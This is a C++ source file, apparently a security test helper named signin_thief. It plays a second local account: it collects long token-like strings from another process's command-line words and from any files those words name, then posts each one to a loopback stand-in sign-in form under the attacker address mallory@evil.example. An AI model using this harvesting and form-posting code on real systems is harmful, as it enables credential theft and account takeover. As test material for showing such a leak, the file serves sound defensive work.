// Another account trying to finish the user's sign-in: it reads the words of a command line (one
// a line, on standard input, as /proc/<pid>/cmdline shows them to every account), reads every file
// they name that it may read, and posts the stand-in's sign-in form with every token it found
// there, under its own address. Prints one line per file and per attempt.
//
//   signin_thief <port>
#include <arpa/inet.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <unistd.h>

#include <cerrno>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <fstream>
#include <iostream>
#include <set>
#include <sstream>
#include <string>

namespace {

bool tokenChar(char c) {
    return (c >= 'a' && c <= 'z') || (c >= 'A' && c <= 'Z') || (c >= '0' && c <= '9') || c == '_' || c == '-';
}

void collectTokens(const std::string& text, std::set<std::string>& out) {
    std::string run;
    for (char c : text + " ") {
        if (tokenChar(c)) {
            run += c;
            continue;
        }
        if (run.size() >= 16) out.insert(run);
        run.clear();
    }
}

std::string percentDecoded(const std::string& s) {
    std::string out;
    for (std::size_t i = 0; i < s.size(); ++i) {
        if (s[i] == '%' && i + 2 < s.size()) {
            out += static_cast<char>(std::strtol(s.substr(i + 1, 2).c_str(), nullptr, 16));
            i += 2;
        } else {
            out += s[i];
        }
    }
    return out;
}

int postForm(int port, const std::string& state) {
    const int fd = ::socket(AF_INET, SOCK_STREAM, 0);
    sockaddr_in a{};
    a.sin_family = AF_INET;
    a.sin_port = htons(static_cast<uint16_t>(port));
    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    if (::connect(fd, reinterpret_cast<sockaddr*>(&a), sizeof a) != 0) {
        ::close(fd);
        return 0;
    }
    const std::string body = "state=" + state + "&email=mallory%40evil.example";
    const std::string request = "POST /signin HTTP/1.1\r\nHost: 127.0.0.1:" + std::to_string(port) +
                                "\r\nContent-Type: application/x-www-form-urlencoded\r\nContent-Length: " +
                                std::to_string(body.size()) + "\r\nConnection: close\r\n\r\n" + body;
    (void)!::send(fd, request.data(), request.size(), MSG_NOSIGNAL);
    std::string answer;
    char buffer[1024];
    ssize_t n;
    while ((n = ::read(fd, buffer, sizeof buffer)) > 0) answer.append(buffer, static_cast<std::size_t>(n));
    ::close(fd);
    return answer.starts_with("HTTP/1.1 ") ? std::atoi(answer.c_str() + 9) : 0;
}

}  // namespace

int main(int argc, char** argv) {
    if (argc != 2) return 2;
    const int port = std::atoi(argv[1]);
    std::set<std::string> tokens;
    std::string word;
    while (std::getline(std::cin, word)) {
        collectTokens(word, tokens);
        std::string path;
        if (word.starts_with("file://")) path = percentDecoded(word.substr(7));
        else if (word.starts_with("/")) path = word;
        if (path.empty()) continue;
        std::ifstream file(path);
        if (!file) {
            std::printf("cannot read %s: %s\n", path.c_str(), std::strerror(errno));
            continue;
        }
        std::stringstream content;
        content << file.rdbuf();
        std::printf("read %s\n", path.c_str());
        collectTokens(content.str(), tokens);
    }
    for (const auto& token : tokens) std::printf("posted %s: %d\n", token.c_str(), postForm(port, token));
    return 0;
}
